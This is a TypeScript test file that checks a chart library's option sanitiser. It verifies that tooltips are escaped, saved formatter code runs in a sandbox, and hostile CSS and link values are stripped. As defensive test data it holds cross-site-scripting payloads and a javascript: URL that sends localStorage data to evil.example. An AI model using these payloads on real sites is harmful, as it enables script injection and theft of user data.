import { describe, expect, test } from 'vitest'
import { loadSandbox } from './dataFilter'
import { withSandboxedFunctions } from './chartBridge'
import { safeChartOption, tooltipText } from './chartText'
import type { Option, Row } from './chartUtils'
import { MAP_SETUPS } from './maps/mapSetups'
import { ROUND_SETUPS } from './roundSetups'
import { defaultChartOption } from './useChartHook'

const HOSTILE = '<img src=x onerror="window.__hit=1">'
const SHOWN = '&lt;img src=x onerror=&quot;window.__hit=1&quot;&gt;'

type Formatter = (params: unknown, ticket?: unknown, callback?: unknown) => string

function tooltipOf(option: Option): Formatter {
  const safe = safeChartOption(option)
  return safe.tooltip.formatter as Formatter
}

const roundOption = (name: string, rows: Row[]): Option => {
  const setup = ROUND_SETUPS[name]
  const option = setup.base(defaultChartOption())
  setup.fill(option, rows, {}, {})
  return option
}

const ops = { getConvertData: (rows: Row[]) => rows, getHeatMapData: (rows: Row[]) => rows, getFromConvertData: (rows: Row[]) => rows, getToConvertData: (rows: Row[]) => rows }
const mapOption = (name: keyof typeof MAP_SETUPS, rows: Row[]): Option => {
  const setup = MAP_SETUPS[name]
  const option = setup.build({ rows, mapName: 'china', config: { option: { area: {} }, commonOption: {} }, centres: {}, ops } as never)
  if ('afterMerge' in setup) setup.afterMerge?.(option, rows)
  return option
}

describe('every tooltip shows names and values as text', () => {
  const rows = [{ name: HOSTILE, value: 3 }]
  test.each([
    { name: 'the pie', option: () => roundOption('JPie', rows), params: { name: HOSTILE, value: '<b>3</b>' }, shown: `${SHOWN}:&lt;b&gt;3&lt;/b&gt;` },
    { name: 'the rose', option: () => roundOption('JRose', rows), params: { name: HOSTILE, value: 3 }, shown: `${SHOWN}:3` },
    { name: 'the area map', option: () => mapOption('JAreaMap', rows), params: { name: HOSTILE }, shown: `${SHOWN}<br/>3` },
    { name: 'the bubble map', option: () => mapOption('JBubbleMap', rows), params: { seriesName: HOSTILE, name: 'a', value: [1, 2, 3] }, shown: `${SHOWN} <br/> a:   3` },
    { name: 'the heat map', option: () => mapOption('JHeatMap', rows), params: { name: HOSTILE, value: [1, 2, 4] }, shown: `${SHOWN}:4` },
  ])('$name', ({ option, params, shown }) => {
    expect(tooltipOf(option())(params)).toBe(shown)
  })

  test('a saved template is escaped; its placeholders stay for ECharts, which escapes their values', () => {
    expect(safeChartOption({ tooltip: { formatter: `${HOSTILE}{b}<br>{c}` } }).tooltip.formatter).toBe(`${SHOWN}{b}<br/>{c}`)
  })

  test('tooltips at every depth and in lists are text; the option given is not changed', () => {
    const own = (params: { name: string }) => params.name
    const option: Option = {
      tooltip: [{ formatter: own }],
      legend: { tooltip: { show: true, formatter: HOSTILE } },
      series: [{ tooltip: { formatter: own }, data: [{ name: 'x', tooltip: { formatter: HOSTILE } }] }],
    }
    const safe = safeChartOption(option)
    expect(safe.tooltip[0].formatter({ name: HOSTILE })).toBe(SHOWN)
    expect(safe.legend.tooltip).toEqual({ show: true, formatter: SHOWN })
    expect(safe.series[0].tooltip.formatter({ name: HOSTILE })).toBe(SHOWN)
    expect(safe.series[0].data[0].tooltip.formatter).toBe(SHOWN)
    expect(option.tooltip[0].formatter).toBe(own)
    expect(option.legend.tooltip.formatter).toBe(HOSTILE)
  })

  test('an answer given later through the callback is escaped as well', () => {
    const late = (_params: unknown, ticket: unknown, callback: (ticket: unknown, html: string) => void) => {
      callback(ticket, HOSTILE)
      return '…'
    }
    const answers: unknown[] = []
    tooltipOf({ tooltip: { formatter: late } })({}, 't', (_t: unknown, html: unknown) => answers.push(html))
    expect(answers).toEqual([SHOWN])
  })

  test.each([
    [null, ''],
    [undefined, ''],
    [12, '12'],
    [{ toString: () => '<i>' }, '&lt;i&gt;'],
    ['a & b <BR /> c', 'a &amp; b <br/> c'],
  ])('tooltipText(%j) is %j', (value, text) => {
    expect(tooltipText(value)).toBe(text)
  })
})

describe("a saved option's function texts on the dashboard", () => {
  test('run in the sandbox, and what they give shows as text', async () => {
    await loadSandbox()
    const saved = {
      title: { text: 'a => b is a title' },
      tooltip: { formatter: `function (p) { return p.name + typeof window + '${HOSTILE}' }` },
      series: [{ label: { formatter: '(p) => p.value * 2' } }],
    }
    const option: Option = await withSandboxedFunctions<Option>(saved)
    expect(saved.tooltip.formatter).toMatch(/^function/)
    expect(option.series[0].label.formatter({ value: 4 })).toBe(8)
    // the page's globals are not there: the text cannot reach the window
    expect(tooltipOf(option)({ name: '甲' })).toBe(`甲undefined${SHOWN}`)
    expect(option.title.text).toBe('a => b is a title')
  })

  test('a text that is stopped once is not run again', async () => {
    await loadSandbox()
    const option: Option = await withSandboxedFunctions<Option>({ series: [{ label: { formatter: 'function (p) { if (p.stop) while (true) {} return p.name }' } }] })
    const formatter = option.series[0].label.formatter as (p: unknown) => unknown
    expect(formatter({ name: '甲' })).toBe('甲')
    expect(formatter({ stop: true })).toBe('')
    expect(formatter({ name: '乙' })).toBe('')
  })
})

/** An option holding `value` at the path; a number step is a list index. */
function placed(steps: string[], value: unknown): Option {
  return steps.reduceRight<unknown>((inner, step) => (/^\d+$/.test(step) ? [inner] : { [step]: inner }), value) as Option
}

describe('values ECharts writes into HTML or CSS keep only their plain forms', () => {
  const BREAK_OUT = '#fff;"></div><img src=x onerror="window.__hit=1"><div style="'
  // [where, key, hostile value]: each is dropped wherever it stands
  test.each([
    ['tooltip', 'backgroundColor', BREAK_OUT],
    ['tooltip', 'borderColor', 'red" onmouseover="x'],
    ['tooltip', 'shadowColor', 'url(javascript:alert(1))'],
    ['tooltip', 'padding', '5px;background:url(x)'],
    ['tooltip', 'extraCssText', 'background:url(https://evil.example/)'],
    ['tooltip', 'className', '"><img src=x>'],
    ['tooltip', 'position', 'top;"><img'],
    ['tooltip', 'borderWidth', '1px" onclick="x'],
    ['tooltip.textStyle', 'fontFamily', 'a;"><img src=x onerror=alert(1)>'],
    ['tooltip.textStyle', 'fontSize', '12px;"><img'],
    ['tooltip.textStyle', 'color', 'rgb(0,0,0);"><img'],
    ['tooltip.axisPointer.label', 'backgroundColor', BREAK_OUT],
    ['series.0', 'color', BREAK_OUT],
    ['series.0.itemStyle', 'borderColor', { type: 'pattern', image: 'javascript:x' }],
    ['series.0.data.0.itemStyle', 'color', 'expression(alert(1))'],
  ])('%s.%s', (path, key, hostile) => {
    const steps = [...path.split('.'), key]
    const safe = safeChartOption(placed(steps, hostile))
    const holder = steps.slice(0, -1).reduce<unknown>((at, step) => (at as Record<string, unknown> | undefined)?.[step], safe)
    expect(holder === undefined || !(key in (holder as object))).toBe(true)
  })

  test.each([
    ['#fff'], ['#1f2d3d'], ['#11223344'], ['rgb(1, 2, 3)'], ['rgba(1,2,3,0.5)'], ['hsl(120, 50%, 50%)'], ['transparent'], ['red'],
  ])('the colour %s is kept', (colour) => {
    const safe = safeChartOption({ tooltip: { backgroundColor: colour }, series: [{ itemStyle: { color: colour } }] })
    expect([safe.tooltip.backgroundColor, safe.series[0].itemStyle.color]).toEqual([colour, colour])
  })

  test('gradients keep their numbers and plain stops; plain sizes, fonts and palettes stay', () => {
    const gradient = { type: 'linear', x: 0, y: 0, x2: 0, y2: 1, colorStops: [{ offset: 0, color: '#fff' }, { offset: 1, color: 'red;x' }], onclick: 'x' }
    const safe = safeChartOption({
      color: ['#c23531', 'bad"', '#2f4554'],
      series: [{ itemStyle: { color: gradient } }],
      tooltip: { trigger: 'item', position: 'top', triggerOn: 'mousemove|click', padding: [5, 10], textStyle: { fontFamily: 'Microsoft YaHei, sans-serif', fontSize: 14 }, extraCssText: 'z-index:9' },
    })
    expect(safe.color).toEqual(['#c23531', '#2f4554'])
    expect(safe.series[0].itemStyle.color).toEqual({ type: 'linear', x: 0, y: 0, x2: 0, y2: 1, colorStops: [{ offset: 0, color: '#fff' }] })
    expect(safe.tooltip).toEqual({ trigger: 'item', position: 'top', triggerOn: 'mousemove|click', padding: [5, 10], textStyle: { fontFamily: 'Microsoft YaHei, sans-serif', fontSize: 14 }, extraCssText: 'z-index:9' })
  })

  test("what a colour or tooltip function gives passes the same check", () => {
    const safe = safeChartOption({ series: [{ itemStyle: { color: () => BREAK_OUT } }, { itemStyle: { color: () => '#abc' } }], tooltip: { position: () => [10, 'x"><img'] } })
    expect(safe.series[0].itemStyle.color()).toBeUndefined()
    expect(safe.series[1].itemStyle.color()).toBe('#abc')
    expect(safe.tooltip.position()).toEqual([10])
  })
})

describe('links a chart opens on a tap lead only to outside web pages, in a window of their own', () => {
  test.each([
    ['javascript:fetch("https://evil.example/?"+localStorage.user)', undefined],
    ['data:text/html,<script>alert(1)</script>', undefined],
    ['/pages/mine/mine', undefined],
    [`${window.location.origin}/#/pages/mine/mine`, undefined],
    ['  JaVaScRiPt:alert(1)', undefined],
    ['https://example.org/report', 'https://example.org/report'],
  ])('%s', (address, kept) => {
    const safe = safeChartOption({ title: { text: 't', link: address, target: 'self', sublink: address, subtarget: 'self' }, series: [{ type: 'treemap', data: [{ name: 'a', link: address, target: 'self' }] }] })
    expect(safe.title.link).toBe(kept)
    expect(safe.title.sublink).toBe(kept)
    expect(safe.series[0].data[0].link).toBe(kept)
    if (kept) expect([safe.title.target, safe.title.subtarget, safe.series[0].data[0].target]).toEqual(['blank', 'blank', 'blank'])
  })
})
